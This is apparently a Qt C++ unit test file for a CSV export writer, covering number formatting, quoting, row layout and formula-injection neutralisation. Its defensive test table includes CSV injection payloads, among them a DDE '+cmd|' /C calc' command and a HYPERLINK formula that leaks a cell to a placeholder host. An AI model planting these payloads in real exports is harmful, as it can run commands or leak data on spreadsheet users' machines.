/*
 * Pins down the bytes that CsvWriter puts out for reals, text, variants and whole rows. In the
 * table-driven tests a slot ending in _data fills rows of input and expected bytes, and the slot
 * of the same name runs once for each of them, fetching the columns by name. A check adds fields
 * to a writer, ends rows with endRow() and collects the text with take(), which also empties the
 * writer. Two entry points matter throughout: addValue() treats its text as data that a
 * spreadsheet could run as a formula, while addText() writes it unmarked.
 */
#include "export/csv_writer.h"

#include <cfloat>
#include <cmath>
#include <limits>
#include <memory>

#include <QRandomGenerator>
#include <QSqlQuery>
#include <QTest>

#include "database/database_helper.h"
#include "support/test_env.h"

// Lets a whole table of rows travel through one test data column, as rowLayout() needs.
Q_DECLARE_METATYPE(QList<QVariantList>)

class TestCsvWriter final : public QObject
{
    Q_OBJECT

private slots:
    // Qt Test calls this before each data row too, not just once per slot, so no row sees the
    // environment of another.
    void init() { m_env = std::make_unique<TestEnv>(); }
    // Runs even when a check has failed and left its slot early, so the environment is torn down
    // here and not at the end of the tests.
    void cleanup() { m_env.reset(); }

    void realText_data();
    void realText();
    void realTextReadsBackAndIsShortest();

    void fieldQuoting_data();
    void fieldQuoting();

    void rowLayout_data();
    void rowLayout();

    void variantValues_data();
    void variantValues();
    void valuesAsSqliteReturnsThem();

    void formulasAreNeutralised_data();
    void formulasAreNeutralised();
    void largeOutputGrowsIntact();
    void takeStartsAFreshText();

private:
    std::unique_ptr<TestEnv> m_env;
};

// The table fixes where the notation changes: magnitudes from 1e-6 up to just below 1e21 are
// written plainly, those outside with an exponent. Finite values keep a digit after the point in
// both forms (1500.0, 1.0e+21), which marks them as reals and not integers.
void TestCsvWriter::realText_data()
{
    QTest::addColumn<double>("value");
    QTest::addColumn<QByteArray>("text");

    QTest::newRow("whole amount") << 1500.0 << QByteArray("1500.0");
    QTest::newRow("zero") << 0.0 << QByteArray("0.0");
    // Compared as text because the two zeros are equal as numbers; only the bytes show that the
    // sign was kept.
    QTest::newRow("negative zero") << -0.0 << QByteArray("-0.0");
    QTest::newRow("negative whole") << -250.0 << QByteArray("-250.0");
    QTest::newRow("one tenth") << 0.1 << QByteArray("0.1");
    QTest::newRow("half rupee") << 2500.5 << QByteArray("2500.5");
    // The sum is not the double nearest to 0.3, so it needs 17 significant digits; writing 0.3
    // would read back as a different value.
    QTest::newRow("sum with binary error") << 0.1 + 0.2 << QByteArray("0.30000000000000004");
    QTest::newRow("third") << 1.0 / 3.0 << QByteArray("0.3333333333333333");
    QTest::newRow("negative fraction") << -0.75 << QByteArray("-0.75");
    QTest::newRow("smallest plain") << 1e-6 << QByteArray("0.000001");
    QTest::newRow("small plain") << 1.25e-5 << QByteArray("0.0000125");
    QTest::newRow("below plain range") << 2.5e-7 << QByteArray("2.5e-7");
    QTest::newRow("single digit small") << 1e-7 << QByteArray("1.0e-7");
    // A single digit is enough to single out this value, however long its exact decimal expansion
    // is.
    QTest::newRow("smallest denormal") << 5e-324 << QByteArray("5.0e-324");
    QTest::newRow("beyond fast path") << 1e15 << QByteArray("1000000000000000.0");
    // Above 2^53 = 9007199254740992 doubles are two apart, so this is the next one up and its last
    // digit must survive.
    QTest::newRow("2^53 + 2") << 9007199254740994.0 << QByteArray("9007199254740994.0");
    // The 17 significant digits are filled up with four zeros to the 21 places before the point.
    QTest::newRow("largest plain") << 1.2345678901234568e20 << QByteArray("123456789012345680000.0");
    QTest::newRow("fraction with whole part") << 123456.789 << QByteArray("123456.789");
    QTest::newRow("first scientific") << 1e21 << QByteArray("1.0e+21");
    QTest::newRow("largest") << DBL_MAX << QByteArray("1.7976931348623157e+308");
    QTest::newRow("negative large") << -1.5e300 << QByteArray("-1.5e+300");
    QTest::newRow("nan") << std::numeric_limits<double>::quiet_NaN() << QByteArray("NaN");
    QTest::newRow("infinity") << std::numeric_limits<double>::infinity() << QByteArray("Infinity");
    QTest::newRow("minus infinity") << -std::numeric_limits<double>::infinity() << QByteArray("-Infinity");
}

// Checks the static formatter and the writer against the same text. A lone field has no comma and
// no line end, so both must give identical bytes.
void TestCsvWriter::realText()
{
    QFETCH(double, value);
    QFETCH(QByteArray, text);

    QCOMPARE(CsvWriter::formatReal(value), text);
    CsvWriter writer;
    writer.addReal(value);
    QCOMPARE(writer.take(), text);
}

// Over many magnitudes: the text parses back to the same double, has a digit
// after the point, and uses no more significant digits than necessary.
void TestCsvWriter::realTextReadsBackAndIsShortest()
{
    // The fixed seed repeats the same 20,000 values on each run, so a failing one can be found
    // again.
    QRandomGenerator random(20250305);
    for (int i = 0; i < 20000; ++i) {
        const double mantissa = random.generateDouble() * 10.0;
        // The upper bound is exclusive: exponents run from -30 to 29, which covers both the plain
        // and the scientific notation.
        const int exponent = int(random.bounded(-30, 30));
        const double value = (i % 2 ? -1 : 1) * mantissa * std::pow(10.0, exponent);
        const QByteArray text = CsvWriter::formatReal(value);

        bool ok = false;
        QCOMPARE(text.toDouble(&ok), value);
        QVERIFY2(ok, text.constData());
        const qsizetype point = text.indexOf('.');
        // The size test comes before at(point + 1), so a text ending in its point fails the check
        // instead of reading past the end.
        QVERIFY2(point > 0 && point + 1 < text.size() && std::isdigit(text.at(point + 1)), text.constData());

        const QByteArray shortest = QByteArray::number(value, 'e', QLocale::FloatingPointShortest);
        // Counts significant digits whatever the notation, since the writer and Qt may place the
        // point differently. For 1.25e-5 the writer's "0.0000125" becomes "00000125" and then
        // "125", and Qt's "1.25e-05" loses its exponent and becomes "125" as well: three digits
        // each.
        const auto significant = [](const QByteArray &t) {
            QByteArray digits = t.left(t.indexOf('e') < 0 ? t.size() : t.indexOf('e'));
            digits.replace("-", "").replace(".", "");
            // Zeros at either end only hold a place, as in "1500.0", which counts as 2. One digit
            // is kept so that zero still counts as one.
            while (digits.startsWith('0') && digits.size() > 1)
                digits.remove(0, 1);
            while (digits.endsWith('0') && digits.size() > 1)
                digits.chop(1);
            return digits.size();
        };
        QCOMPARE(significant(text), significant(shortest));
    }
}

// A field is quoted for a comma, a double quote, a line feed or a carriage return. Blanks, tabs
// and semicolons leave it bare.
void TestCsvWriter::fieldQuoting_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("field");

    QTest::newRow("plain") << QStringLiteral("Ali Raza") << QByteArray("Ali Raza");
    QTest::newRow("empty") << QString() << QByteArray("");
    QTest::newRow("blanks kept") << QStringLiteral("  padded ") << QByteArray("  padded ");
    QTest::newRow("comma") << QStringLiteral("Lahore, Punjab") << QByteArray("\"Lahore, Punjab\"");
    QTest::newRow("quote") << QStringLiteral("the \"beast\"") << QByteArray("\"the \"\"beast\"\"\"");
    // One quote becomes four: it is doubled, then the pair is enclosed in quotes.
    QTest::newRow("only a quote") << QStringLiteral("\"") << QByteArray("\"\"\"\"");
    QTest::newRow("line feed") << QStringLiteral("line one\nline two") << QByteArray("\"line one\nline two\"");
    QTest::newRow("carriage return") << QStringLiteral("a\rb") << QByteArray("\"a\rb\"");
    QTest::newRow("crlf and comma") << QStringLiteral("x,\r\ny") << QByteArray("\"x,\r\ny\"");
    QTest::newRow("semicolon and tab stay bare") << QStringLiteral("a;b\tc") << QByteArray("a;b\tc");
    QTest::newRow("utf-8") << QStringLiteral("Café — Zoë ✅ 💪") << QStringLiteral("Café — Zoë ✅ 💪").toUtf8();
    QTest::newRow("urdu with comma") << QStringLiteral("علی، رضا, لاہور")
                                     << ("\"" + QStringLiteral("علی، رضا, لاہور").toUtf8() + "\"");
    // Half of a surrogate pair has no UTF-8 form, so U+FFFD is expected in its place, as the bytes
    // EF BF BD.
    QTest::newRow("lone surrogate") << QString(QChar(0xD800)) << QByteArray("\xEF\xBF\xBD");
    // Unlike a spreadsheet cell, the CSV keeps the text as stored.
    QTest::newRow("NUL and controls kept")
        << QStringLiteral("Ali") + QChar(u'\0') + QStringLiteral("Khan\x01") << QByteArray("Ali\0Khan\x01", 9);
}

// Every way of handing text over writes the same bytes.
void TestCsvWriter::fieldQuoting()
{
    QFETCH(QString, text);
    QFETCH(QByteArray, field);

    CsvWriter fromView;
    fromView.addText(text);
    QCOMPARE(fromView.take(), field);

    // addValue() also marks formulas, so the texts of this table must not begin with =, +, -, @, a
    // tab or a carriage return; otherwise this route would rightly differ from addText().
    CsvWriter fromVariant;
    fromVariant.addValue(QVariant(text));
    QCOMPARE(fromVariant.take(), field);

    // toUtf8() would replace the lone surrogate before the writer saw it, so that row would say
    // nothing about addUtf8().
    if (!text.contains(QChar(0xD800))) {
        CsvWriter fromUtf8;
        fromUtf8.addUtf8(text.toUtf8());
        QCOMPARE(fromUtf8.take(), field);
    }
    // Only texts that survive the trip through Latin-1 can take this route. "Ali Raza" does; the
    // row with a long dash and emoji does not and is skipped. The view does not own its bytes, so
    // latin1 has to outlive the call.
    if (text == QString::fromLatin1(text.toLatin1())) {
        const QByteArray latin1 = text.toLatin1();
        CsvWriter fromLatin1;
        fromLatin1.addText(QLatin1StringView(latin1));
        QCOMPARE(fromLatin1.take(), field);
    }
}

// CRLF separates rows and does not end them, so n rows hold n - 1 line ends: a, empty, empty gives
// "a\r\n\r\n", three rows and two breaks.
void TestCsvWriter::rowLayout_data()
{
    QTest::addColumn<QList<QVariantList>>("rows");
    QTest::addColumn<QByteArray>("csv");

    const QVariant a(QStringLiteral("a"));
    const QVariant b(QStringLiteral("b"));
    // Braces are needed here: with parentheses, empty(QString()) would declare a function.
    const QVariant empty{QString()};
    QTest::newRow("no rows") << QList<QVariantList>{} << QByteArray("");
    QTest::newRow("one row, no line end") << QList<QVariantList>{{a, b}} << QByteArray("a,b");
    QTest::newRow("rows joined by crlf") << QList<QVariantList>{{a, b}, {b}, {a}} << QByteArray("a,b\r\nb\r\na");
    QTest::newRow("empty row between") << QList<QVariantList>{{a}, {}, {b}} << QByteArray("a\r\n\r\nb");
    // The line end must appear although nothing was written before it, so the writer cannot go by
    // whether its output is still empty.
    QTest::newRow("empty row first") << QList<QVariantList>{{}, {b}} << QByteArray("\r\nb");
    QTest::newRow("empty rows last") << QList<QVariantList>{{a}, {}, {}} << QByteArray("a\r\n\r\n");
    // Four fields need three commas, whether or not the fields hold anything.
    QTest::newRow("empty fields") << QList<QVariantList>{{empty, empty, a, empty}} << QByteArray(",,a,");
    QTest::newRow("quoted field spanning lines")
        << QList<QVariantList>{{QStringLiteral("x\r\ny"), a}, {b}} << QByteArray("\"x\r\ny\",a\r\nb");
}

void TestCsvWriter::rowLayout()
{
    QFETCH(QList<QVariantList>, rows);
    QFETCH(QByteArray, csv);

    QCOMPARE(CsvWriter::toCsv(rows), csv);
}

// Each value has two expected texts: one for addValue() without a null text and one with "null"
// given. They differ only for nulls.
void TestCsvWriter::variantValues_data()
{
    QTest::addColumn<QVariant>("value");
    QTest::addColumn<QByteArray>("asEmpty");
    QTest::addColumn<QByteArray>("asNullWord");

    QTest::newRow("invalid") << QVariant() << QByteArray("") << QByteArray("null");
    QTest::newRow("typed null") << QVariant(QMetaType::fromType<QString>()) << QByteArray("") << QByteArray("null");
    // A variant that holds an empty string is a value, unlike the row above, which has a type but
    // no value. The null word must not replace it.
    QTest::newRow("empty text is not null") << QVariant(QString()) << QByteArray("") << QByteArray("");
    // This is -(2^53 + 1), which no double can hold; a detour through double would end in 992.
    QTest::newRow("long long") << QVariant(qlonglong(-9007199254740993)) << QByteArray("-9007199254740993")
                               << QByteArray("-9007199254740993");
    QTest::newRow("int") << QVariant(7) << QByteArray("7") << QByteArray("7");
    // The largest 64-bit unsigned value, 2^64 - 1; treated as signed it would come out as -1.
    QTest::newRow("unsigned") << QVariant(qulonglong(18446744073709551615ULL)) << QByteArray("18446744073709551615")
                              << QByteArray("18446744073709551615");
    QTest::newRow("double") << QVariant(1500.0) << QByteArray("1500.0") << QByteArray("1500.0");
    // 0.5 is exact in binary, so widening the float to a double adds no stray digits, as it would
    // with 0.1f.
    QTest::newRow("float") << QVariant(0.5f) << QByteArray("0.5") << QByteArray("0.5");
    QTest::newRow("bool") << QVariant(true) << QByteArray("true") << QByteArray("true");
    // A BLOB as hex, so the file stays valid UTF-8 whatever its bytes.
    QTest::newRow("bytes") << QVariant(QByteArray("a,b\xff\x00", 5)) << QByteArray("612C62FF00")
                           << QByteArray("612C62FF00");
    QTest::newRow("date") << QVariant(QDate(2025, 3, 5)) << QByteArray("2025-03-05") << QByteArray("2025-03-05");
}

void TestCsvWriter::variantValues()
{
    QFETCH(QVariant, value);
    QFETCH(QByteArray, asEmpty);
    QFETCH(QByteArray, asNullWord);

    CsvWriter plain;
    plain.addValue(value);
    QCOMPARE(plain.take(), asEmpty);
    CsvWriter bundle;
    bundle.addValue(value, "null");
    QCOMPARE(bundle.take(), asNullWord);
}

// The values as the SQLite driver hands them over: REAL stays real even when
// whole, NULL reads as null.
void TestCsvWriter::valuesAsSqliteReturnsThem()
{
    DatabaseHelper &db = DatabaseHelper::instance();
    db.exec(QStringLiteral("CREATE TABLE sample (i INTEGER, r REAL, t TEXT, n TEXT)"));
    // 1500 is bound as an integer, but the REAL column stores it as a real, so it comes back as a
    // double and reads 1500.0.
    db.exec(QStringLiteral("INSERT INTO sample VALUES (?, ?, ?, ?)"),
            {42, 1500, QStringLiteral("Ali, \"Bhai\""), QVariant()});
    // The empty text in the last column is the counterpart to the NULL above: this line ends right
    // after its comma, the other with the word null.
    db.exec(QStringLiteral("INSERT INTO sample VALUES (?, ?, ?, ?)"),
            {-1, 0.1, QStringLiteral("ok"), QStringLiteral("")});

    CsvWriter writer;
    QSqlQuery query = db.exec(QStringLiteral("SELECT i, r, t, n FROM sample ORDER BY rowid"));
    while (query.next()) {
        for (int i = 0; i < 4; ++i)
            writer.addValue(query.value(i), "null");
        writer.endRow();
    }
    QCOMPARE(writer.take(), QByteArray("42,1500.0,\"Ali, \"\"Bhai\"\"\",null\r\n-1,0.1,ok,"));
}

// Data starting with =, @, +, -, a tab or a carriage return gets an apostrophe in front, so that a
// spreadsheet takes it as text. Spared are texts with a leading sign whose remainder holds a digit
// and consists only of digits, blanks, dashes, points and parentheses.
void TestCsvWriter::formulasAreNeutralised_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("field");

    // Both rules apply at once: the apostrophe goes inside the enclosing quotes, directly before
    // the equals sign, and the inner quotes are doubled.
    QTest::newRow("hyperlink") << QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"x\")")
                               << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\"");
    QTest::newRow("equals alone") << QStringLiteral("=") << QByteArray("'=");
    QTest::newRow("at sign") << QStringLiteral("@SUM(A1:A9)") << QByteArray("'@SUM(A1:A9)");
    QTest::newRow("tab first") << QStringLiteral("\t=1") << QByteArray("'\t=1");
    // Unlike the tab above, a carriage return also forces quotes, with the apostrophe inside them.
    QTest::newRow("carriage return first") << QStringLiteral("\r=1") << QByteArray("\"'\r=1\"");
    QTest::newRow("plus and a command") << QStringLiteral("+cmd|' /C calc'!A0") << QByteArray("'+cmd|' /C calc'!A0");
    QTest::newRow("minus and a formula") << QStringLiteral("-A1+A2") << QByteArray("'-A1+A2");
    // A sign and a digit first is no proof of a number.
    QTest::newRow("digit then a command")
        << QStringLiteral("-2+3+cmd|' /C calc'!A0") << QByteArray("'-2+3+cmd|' /C calc'!A0");
    QTest::newRow("plus digit then a command")
        << QStringLiteral("+1+cmd|' /C calc'!A0") << QByteArray("'+1+cmd|' /C calc'!A0");
    QTest::newRow("sum of digits") << QStringLiteral("-2+3") << QByteArray("'-2+3");
    QTest::newRow("digit then a function") << QStringLiteral("+1-SUM(A1:A9)") << QByteArray("'+1-SUM(A1:A9)");
    // A valid number, yet marked: the letter e is not among the characters that may follow a sign.
    QTest::newRow("exponent") << QStringLiteral("-1e5") << QByteArray("'-1e5");
    QTest::newRow("dash and a blank") << QStringLiteral("- paid late") << QByteArray("'- paid late");
    QTest::newRow("dash alone") << QStringLiteral("-") << QByteArray("'-");
    QTest::newRow("plus alone") << QStringLiteral("+") << QByteArray("'+");
    QTest::newRow("sign and blanks") << QStringLiteral("- ") << QByteArray("'- ");
    // Wholly a number or a phone stays as it is.
    QTest::newRow("phone with country code") << QStringLiteral("+92 300 1234567") << QByteArray("+92 300 1234567");
    QTest::newRow("phone with dashes") << QStringLiteral("+92-300-1234567") << QByteArray("+92-300-1234567");
    QTest::newRow("phone with area code") << QStringLiteral("+92 (42) 111.222") << QByteArray("+92 (42) 111.222");
    QTest::newRow("negative amount") << QStringLiteral("-5") << QByteArray("-5");
    QTest::newRow("negative fraction") << QStringLiteral("-1500.50") << QByteArray("-1500.50");
    QTest::newRow("plus number") << QStringLiteral("+7") << QByteArray("+7");
    QTest::newRow("minus blank digits") << QStringLiteral("- 300") << QByteArray("- 300");
    // Dashes are allowed after the sign because phone numbers hold them, so this passes although
    // it is no number.
    QTest::newRow("sign then a dash") << QStringLiteral("+-5") << QByteArray("+-5");
    // Unicode counts this character as a decimal digit, so a check such as QChar::isDigit() would
    // wrongly let it through; only 0 to 9 count.
    QTest::newRow("urdu digits are not digits") << QStringLiteral("-۵") << QStringLiteral("'-۵").toUtf8();
    QTest::newRow("equals inside") << QStringLiteral("a=b") << QByteArray("a=b");
    QTest::newRow("urdu") << QStringLiteral("علی رضا") << QStringLiteral("علی رضا").toUtf8();
}

void TestCsvWriter::formulasAreNeutralised()
{
    QFETCH(QString, text);
    QFETCH(QByteArray, field);

    CsvWriter data;
    data.addValue(QVariant(text));
    QCOMPARE(data.take(), field);

    // The program's own texts are written as they are.
    CsvWriter own;
    // addText() adds no apostrophe even before an equals sign. Text that users entered must
    // therefore go through addValue() to be marked.
    own.addText(QStringView(u"=== TRAVIK BACKUP ==="));
    QCOMPARE(own.take(), QByteArray("=== TRAVIK BACKUP ==="));
}

// Far beyond the first buffer: nothing lost or shifted when the buffer grows
// in the middle of a field.
void TestCsvWriter::largeOutputGrowsIntact()
{
    // Each of the 5000 letters takes two bytes in UTF-8, so the field needs over 10,000 bytes,
    // about twice its count of characters. The quotes, the comma and the emoji make it need
    // quoting and four-byte sequences too.
    const QString wide = QStringLiteral("Zoë \"💪\", ") + QString(5000, QChar(0x0628));
    QByteArray expected;
    CsvWriter writer;
    for (int i = 0; i < 3000; ++i) {
        // The expected text puts the line end before each row but the first, while the writer gets
        // endRow() after each one; the two must still agree.
        if (i > 0)
            expected += "\r\n";
        expected += QByteArray::number(i) + ",row " + QByteArray::number(i);
        writer.addInteger(i);
        writer.addText(QStringLiteral("row %1").arg(i));
        // Rows 0, 100, up to 2900 carry the wide field, 30 in total, so long and short fields
        // alternate as the output grows.
        if (i % 100 == 0) {
            QByteArray quoted = wide.toUtf8();
            quoted.replace("\"", "\"\"");
            expected += ",\"" + quoted + "\"";
            writer.addText(wide);
        }
        writer.endRow();
    }
    // Asked after the last endRow(), so the size must not count a line end that take() would leave
    // out.
    QCOMPARE(writer.size(), expected.size());
    QCOMPARE(writer.take(), expected);
}

void TestCsvWriter::takeStartsAFreshText()
{
    CsvWriter writer(16);
    writer.addText(QStringView(u"first"));
    writer.endRow();
    writer.addText(QStringView(u"second"));
    writer.endRow();
    QCOMPARE(writer.take(), QByteArray("first\r\nsecond"));
    // take() must also forget the line end pending from the endRow() before it; otherwise the next
    // text would start with CRLF and not with "again".
    QCOMPARE(writer.size(), 0);

    writer.addText(QStringView(u"again"));
    writer.endRow();
    QCOMPARE(writer.take(), QByteArray("again"));
}

// Runs the slots under a QCoreApplication, so no display is needed. The moc output is included
// below because the Q_OBJECT class is defined in this source file.
QTEST_GUILESS_MAIN(TestCsvWriter)
#include "tst_csv_writer.moc"
